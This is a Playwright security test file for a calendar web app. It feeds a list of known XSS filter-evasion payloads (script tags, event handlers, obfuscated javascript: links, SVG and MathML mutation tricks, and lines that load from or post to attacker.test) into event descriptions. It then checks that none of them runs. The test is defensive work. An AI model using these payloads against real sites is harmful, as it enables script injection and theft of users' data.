// Hostile event descriptions in real Chromium: known filter-evasion payloads are stored as a
// description, shown on the day-view card and opened in the details sheet, every rendered link
// and button is clicked, and nothing may run: no dialog, no global set, no request leaving the
// app's origin, no frame or window opened.
import type { Locator, Page } from '@playwright/test';
import { expect, seedLocalStore, test } from './fixtures';
import { DayViewPage, DetailsSheetPage } from './pages/EventScreens';
import { MainScreen } from './pages/MainScreen';

// Each payload tries to set window.__xss, open a dialog, or reach attacker.test.
const SET = (tag: string) => `window.__xss='${tag}'`;
const PAYLOADS: [string, string][] = [
  // script elements
  ['script element', `<script>${SET('script')}</script>`],
  ['external script', '<SCRIPT SRC=https://attacker.test/x.js></SCRIPT>'],
  ['script in a template', `<template><script>${SET('template')}</script></template>`],
  ['attribute break-out', `"><script>${SET('breakout')}</script><b title="`],
  // event-handler attributes
  ['img onerror', `<img src=x onerror="${SET('img')}">`],
  ['unquoted handler', `<img src=x onerror=alert(1)//>`],
  ['details ontoggle', `<details open ontoggle="${SET('toggle')}"><summary>s</summary></details>`],
  ['autofocus onfocus', `<input autofocus onfocus="${SET('focus')}">`],
  ['body onload', `<body onload="${SET('body')}">corpo</body>`],
  [
    'media onerror',
    `<video><source onerror="${SET('video')}"></video><audio src=x onerror="${SET('audio')}">`,
  ],
  [
    'handler on allowed tag',
    `<b onmouseover="${SET('hover')}" onclick="${SET('click')}">grassetto</b>`,
  ],
  ['marquee onstart', `<marquee onstart="${SET('marquee')}">m</marquee>`],
  // javascript: and data: links, plain and obfuscated
  ['javascript link', `<a href="javascript:${SET('js')}">js</a>`],
  ['mixed-case scheme', `<a href="JaVaScRiPt:${SET('case')}">case</a>`],
  [
    'decimal-entity scheme',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${SET('dec')}">dec</a>`,
  ],
  ['hex-entity scheme', `<a href="&#x6A;avascript&#x3A;${SET('hex')}">hex</a>`],
  ['padded entities', `<a href="&#0000106&#0000097vascript:${SET('pad')}">pad</a>`],
  ['tab inside the scheme', `<a href="jav&#x09;ascript:${SET('tab')}">tab</a>`],
  ['newline inside the scheme', `<a href="java\nscript:${SET('nl')}">nl</a>`],
  ['control characters before', `<a href=" &#14;  javascript:${SET('ctrl')}">ctrl</a>`],
  ['named-entity colon', `<a href="javascript&colon;${SET('colon')}">colon</a>`],
  ['data html link', `<a href="data:text/html,<script>alert('data')</script>">data</a>`],
  [
    'data base64 link',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgnYjY0Jyk8L3NjcmlwdD4=">b64</a>',
  ],
  ['vbscript link', '<a href="vbscript:msgbox(1)">vb</a>'],
  ['link without scheme check', `<a href="  javascript:${SET('space')}"><b>spazio</b></a>`],
  // SVG and MathML
  ['svg onload', `<svg onload="${SET('svg')}"><circle r="5"/></svg>`],
  ['svg script', `<svg><script>${SET('svgscript')}</script></svg>`],
  [
    'svg xlink link',
    `<svg><a xlink:href="javascript:${SET('xlink')}"><text x="5" y="15">svg</text></a></svg>`,
  ],
  [
    'svg animated href',
    `<svg><a><animate attributeName="href" values="javascript:${SET('anim')}"/><text x="5" y="15">anim</text></a></svg>`,
  ],
  [
    'svg animate onbegin',
    `<svg><animate onbegin="${SET('onbegin')}" attributeName="x" dur="1s"/></svg>`,
  ],
  [
    'svg foreignObject',
    `<svg><foreignObject><img src=x onerror="${SET('foreign')}"></foreignObject></svg>`,
  ],
  ['mathml link', `<math><mi xlink:href="javascript:${SET('mathlink')}">m</mi></math>`],
  [
    'mathml mglyph style (mutation)',
    `<math><mtext><table><mglyph><style><img src=x onerror="${SET('mglyph')}">`,
  ],
  [
    'form math style (mutation)',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${SET('formmath')}">`,
  ],
  // mis-nested markup and parser differentials
  ['noscript title', `<noscript><p title="</noscript><img src=x onerror=${SET('noscript')}>">`],
  ['svg paragraph style', `<svg></p><style><a id="</style><img src=1 onerror=${SET('svgp')}>">`],
  ['comment break-out', `<!--<img src="--><img src=x onerror=${SET('comment')}//">`],
  ['cdata in html', `<![CDATA[><img src=x onerror=${SET('cdata')}>]]>`],
  [
    'mis-nested tags',
    `<b><i>testo</b></i><p><table><tr><td><img src=x onerror=${SET('nest')}></table>`,
  ],
  ['textarea break-out', `<textarea></textarea><img src=x onerror=${SET('textarea')}></textarea>`],
  // frames, base, refresh, forms, embedded objects
  ['iframe javascript', `<iframe src="javascript:parent.__xss='iframe'"></iframe>`],
  [
    'iframe srcdoc',
    `<iframe srcdoc="&lt;script&gt;parent.__xss='srcdoc'&lt;/script&gt;"></iframe>`,
  ],
  ['object data', `<object data="data:text/html,<script>parent.__xss='object'</script>"></object>`],
  ['embed', '<embed src="https://attacker.test/x.swf">'],
  ['base href', '<base href="https://attacker.test/"><a href="x">relativo</a>'],
  ['base javascript', `<base href="javascript:${SET('base')}//"><a href="/x">base</a>`],
  [
    'meta refresh javascript',
    `<meta http-equiv="refresh" content="0;url=javascript:${SET('meta')}">`,
  ],
  ['meta refresh away', '<meta http-equiv="refresh" content="0;url=https://attacker.test/meta">'],
  ['form action', `<form action="javascript:${SET('form')}"><button>Invia</button></form>`],
  [
    'button formaction',
    `<form><button formaction="javascript:${SET('formaction')}">Vai</button></form>`,
  ],
  [
    'form posting away',
    '<form action="https://attacker.test/post" method="post"><input type="submit" value="Manda"></form>',
  ],
  // styles
  ['style element import', '<style>@import url(https://attacker.test/a.css);</style>testo'],
  ['style attribute url', '<div style="background:url(https://attacker.test/bg.png)">sfondo</div>'],
  ['style expression', `<div style="width:expression(${SET('expr')})">expr</div>`],
  ['link stylesheet', '<link rel="stylesheet" href="https://attacker.test/l.css">'],
  ['image fetch', '<img src="https://attacker.test/pixel.png"><p>pixel</p>'],
  // DOM clobbering of the very global the test watches
  [
    'named clobbering',
    '<img name="__xss"><form id="__xss"></form><a id="__xss" name="__xss">c</a>',
  ],
];

/** A day of the current month in Rome, where the browser runs. */
function dayOfThisMonth(day: number): string {
  const [y, m] = new Intl.DateTimeFormat('en-CA', {
    timeZone: 'Europe/Rome',
    year: 'numeric',
    month: '2-digit',
  })
    .format(new Date())
    .split('-');
  return `${y}-${m}-${String(day).padStart(2, '0')}`;
}

interface Watch {
  dialogs: string[];
  away: string[];
  pages: number;
}

/** Records dialogs, requests that leave the app's origin (refused), and new windows. */
async function watch(page: Page, origin: string): Promise<Watch> {
  const seen: Watch = { dialogs: [], away: [], pages: 0 };
  const context = page.context();
  page.on('dialog', (d) => {
    seen.dialogs.push(d.message());
    void d.dismiss();
  });
  context.on('page', () => seen.pages++);
  await context.route(
    (url) => url.origin !== origin && url.protocol !== 'data:',
    (route) => {
      seen.away.push(route.request().url());
      return route.abort();
    },
  );
  return seen;
}

const globalSet = (page: Page) =>
  page.evaluate(() => {
    const w = window as { __xss?: unknown };
    return w.__xss === undefined ? null : String(w.__xss);
  });

/** Every element, handler, style or address in the rendered description that is not plain formatting. */
function leftovers(root: Locator): Promise<string[]> {
  return root.evaluate((el) => {
    const active =
      /^(script|iframe|frame|object|embed|base|meta|form|input|button|style|link|svg|math|img|video|audio|source|template|textarea|select|details|marquee|noscript)$/i;
    const out: string[] = [];
    for (const node of Array.from(el.querySelectorAll('*'))) {
      if (active.test(node.localName)) out.push(`<${node.localName}>`);
      for (const attr of Array.from(node.attributes)) {
        const n = attr.name.toLowerCase();
        if (n.startsWith('on') || n === 'style' || n === 'srcdoc') out.push(`${n}=`);
        if (
          /^(href|src|action|formaction|xlink:href|data|poster)$/.test(n) &&
          !/^(https?:|mailto:|tel:)/i.test(attr.value)
        ) {
          out.push(`${n}=${attr.value}`);
        }
      }
    }
    return out;
  });
}

// The policy refusing a payload's handler or style is one more layer doing its job.
test.use({ cspRefusalsExpected: true });

for (const [name, payload] of PAYLOADS) {
  test(`payload runs nothing: ${name}`, async ({ page, baseURL }) => {
    const date = dayOfThisMonth(15);
    const description = `Prima ${payload} dopo`;
    await seedLocalStore(page, {
      plenivo_accounts: [{ id: 1, name: 'Calendario locale', color: '#8e24aa', active: true }],
      plenivo_events: [{ id: 1, title: 'Prova', date, accountId: 1, description }],
    });
    const seen = await watch(page, new URL(baseURL!).origin);
    await page.goto('/');
    const day = new DayViewPage(page);
    const details = new DetailsSheetPage(page);

    await new MainScreen(page).dayCell(date).click();
    // The card shows the text as typed, with no markup made of it.
    const card = day.card('Prova').getByTestId('card-description');
    await expect(card).toHaveText(description.replace(/\n/g, ' '));
    expect(await card.locator('*').count()).toBe(0);

    await day.card('Prova').getByText('Prova', { exact: true }).click();
    await expect(details.sheet).toBeVisible();
    const shown = details.description;
    await expect(shown).toContainText('Prima');
    await shown.hover();
    // Every link and button left in the description is clicked, in place (no new window).
    const targets = shown.locator('a, button, input, summary');
    for (let i = 0; i < (await targets.count()); i++) {
      const target = targets.nth(i);
      if (await target.isVisible()) await target.click({ modifiers: [], force: true });
    }
    await page.keyboard.press('Tab');
    // Timers, refreshes and animations a payload may have started get their chance to fire.
    await page.waitForTimeout(300);

    expect(await globalSet(page)).toBeNull();
    expect(seen.dialogs).toEqual([]);
    expect(seen.away).toEqual([]);
    expect(seen.pages).toBe(0);
    expect(page.frames()).toHaveLength(1);
    expect(new URL(page.url()).origin).toBe(new URL(baseURL!).origin);
    // What is left is formatting: no active element, no handler, no style, no other scheme.
    expect(await leftovers(shown)).toEqual([]);
  });
}
